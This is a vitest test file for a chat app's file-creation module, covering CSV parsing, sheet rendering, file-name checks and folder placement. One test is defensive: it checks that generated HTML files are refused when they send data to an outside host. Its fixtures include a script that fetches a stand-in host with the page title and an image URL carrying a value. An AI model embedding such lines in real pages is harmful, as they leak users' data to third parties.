import { mkdirSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, expect, test, vi } from 'vitest';
import { LocalStore } from '../../workspace/local-store.ts';
import { ChatFiles } from '../chat-files.ts';
import { TITLED_CHATS } from '../chat-space.ts';
import { newThreadRow } from '../threads.ts';
import { csvSheetTab, parseChatCsv, rowsFrom } from './csv-sheet.ts';
import { fileMaking, safeChatFileName, sheetFolder } from './make-file.ts';

let root: string;
let store: LocalStore;
let thread: string;
let making: ReturnType<typeof fileMaking>;
const filed = vi.fn<(path: string) => void>();
beforeEach(async () => {
  root = mkdtempSync(join(tmpdir(), 'lx-making-'));
  store = new LocalStore(root, { moveToTrash: async () => {} });
  const files = new ChatFiles(store, () => null);
  const row = newThreadRow('local', 'Boats', 0);
  thread = row.publicId;
  await files.writeIndex({ threads: new Map([[thread, row]]), uploads: new Map() });
  making = fileMaking({ files, threadDir: async () => 'Chats/Boats', now: () => 5, log() {}, filed });
});
afterEach(() => rmSync(root, { recursive: true }));

test('formulas and quoted texts are one cell each', () => {
  expect(parseChatCsv('Name,Sum\r\n "a, ""b""" ,=SUM(A1,"x,)",B2),c\n , \n=1+2,"two\nlines"')).toEqual([
    ['Name', 'Sum'],
    ['a, "b" ', '=SUM(A1,"x,)",B2)', 'c'],
    ['=1+2', 'two\nlines'],
  ]);
  const tab = csvSheetTab([['A'], ['=B1&"<"', '=1+2']], 'Sheet1');
  expect(tab).toContain('<th>A</th><th></th>');
  expect(tab).toContain('<td data-lx-grid-formula="=B1&amp;&quot;&lt;&quot;"></td><td>=1+2</td>');
  expect(parseChatCsv('Posten;Betrag\nMiete;850,50\nSumme;=SUM(B2;B3)\n')).toEqual([
    ['Posten', 'Betrag'],
    ['Miete', '850,50'],
    ['Summe', '=SUM(B2;B3)'],
  ]);
  expect(parseChatCsv('"Posten, alle";Betrag\nMiete;850,50')[1]).toEqual(['Miete', '850,50']);
  expect(parseChatCsv('Item,Note; more\nTea,a;b')[1]).toEqual(['Tea', 'a;b']);
  expect(parseChatCsv('Notes\nred; green\nblue; black')[1]).toEqual(['red; green']);
  expect(parseChatCsv('Posten;Betrag, netto\nMiete;850,50')[1]).toEqual(['Miete', '850,50']);
  expect(parseChatCsv('Item,Pair\n1,2;3\n4,5;6')[1]).toEqual(['1', '2;3']);
  expect(parseChatCsv('Haushalt 2026\nPosten;Betrag\nMiete;850,50')[2]).toEqual(['Miete', '850,50']);
});

test('a formula is one, and a name that begins with "=" is a name', () => {
  expect(csvSheetTab([['=TODAY()'], ['=Multitool 12= Pro']], 'A')).toMatch(
    /formula="=TODAY\(\)"><.*<td>=Multitool 12= Pro</s,
  );
});

test.each([
  ['an empty form', 'Item,Cost\n,\n,\nTotal,=SUM(B2:B3)\n\n', 4, '=SUM(B2:B3)'],
  ['one that begins with a number', 'Cost,Share\n5,=100*A2/$A$2', 2, '=100*A2/$A$2'],
  ['one that begins with a sign', 'Cost,Left\n5,=-$A$2', 2, '=-$A$2'],
  ['one with tabs', 'Item\tCost\n\t\nTotal\t=SUM(B2:B2)', 3, '=SUM(B2:B2)'],
  ['more rows than there are yet', 'Cost,=SUM(A2:A30)\n5,', 30, '=SUM(A2:A30)'],
  ['a whole column', 'Cost,=SUM(A:A)\n5,', 1002, '=SUM(A$1:A$1002)'],
  ['nothing that is to be worked out', 'Item,Cost\n,\nRent,5', 2, undefined],
  ['a heading in signs', 'Item,Cost\n=== Q1 2026 ===,\nRent,5', 3, undefined],
])('the formulas of %s name the cells that are meant', (_, content, rows, formula) => {
  const tab = csvSheetTab(rowsFrom(content, content.includes('\t')), 'A');
  expect(tab.split('<tr>').length - 1).toBe(rows);
  expect(/formula="([^"]*)/.exec(tab)?.[1]).toBe(formula);
});

test('a chat’s files are kept in its folder, none over another', async () => {
  const first = await making.makeFile(thread, 't', 'a/notes.md', 'one');
  const second = await making.makeFile(thread, 't', 'notes.md', 'two');
  expect([first.path, second.name]).toEqual(['~local/Chats/Boats/notes.md', 'notes (2).md']);
  expect(readFileSync(join(root, 'Chats/Boats/notes.md'), 'utf8')).toBe('one');
  const sheet = await making.makeSheetFromCsv(thread, 't', 'Fees.csv', 'Day,Fee\nMonday,12', '');
  expect(sheet).toMatchObject({ name: 'Fees', path: '~local/Fees.html', savedAt: 5 });
  expect(filed.mock.calls).toEqual([['~local/Fees.html']]);
  expect(readFileSync(join(root, 'Fees.html'), 'utf8')).toContain('<td>Monday</td>');
});

test.each([
  ['notes', 'x', 'needs a name'],
  ['a.exe', 'x', 'cannot be made here'],
  ['a.docx', 'x', 'in Private Mode'],
  ['a.pdf', 'x', 'Markdown'],
  ['con.md', 'x', 'cannot be a file name'],
  ['a.md', 'x'.repeat(600_000), 'too long'],
])('%s isn’t made, and the model is told why', async (name, content, why) => {
  await expect(making.makeFile(thread, 't', name, content)).rejects.toThrow(why);
});

test.each([
  ['a.html', '<p>Wages</p><img src="https://away.test/?Ben-4000">', '', false],
  [
    'a.html',
    '<script>fetch("https://away.test/" + document.title)</script>',
    'Sum up https://harbour.test',
    false,
  ],
  ['a.html', '<img src="https://harbour.test/sea.png">', 'Show https://harbour.test/sea.png', true],
  ['a.html', '<a href="https://harbour.test">Harbour</a><img src="data:image/png;base64,AA">', '', true],
  ['a.md', '![Sea](https://harbour.test/sea.png)', '', true],
])('%s with %s is made only where it sends nothing away', async (name, content, said, isMade) => {
  const file = making.makeFile(thread, 't', name, content, said);
  if (isMade) await expect(file).resolves.toMatchObject({ kind: 'file' });
  else await expect(file).rejects.toThrow('another site');
});

test('a sheet goes to the folder that it was asked for from', async () => {
  mkdirSync(join(root, 'Trips'));
  mkdirSync(join(root, 'Chats/Boats'), { recursive: true });
  const at = (folder: string, into?: string) =>
    sheetFolder(store, { folder }, { into, toFiles: false }, TITLED_CHATS);
  expect([
    await at('Trips'),
    await at('Trips', '~local'),
    await at(''),
    await at('Chats/Boats'),
    await at('No'),
  ]).toEqual(['Trips', '', '', null, null]);
  expect(await sheetFolder(store, null, { toFiles: true }, TITLED_CHATS)).toBeNull();
  expect([safeChatFileName('x/boat?.JPG'), safeChatFileName(`${'a'.repeat(100)}.md`).length]).toEqual([
    'boat.png',
    80,
  ]);
});
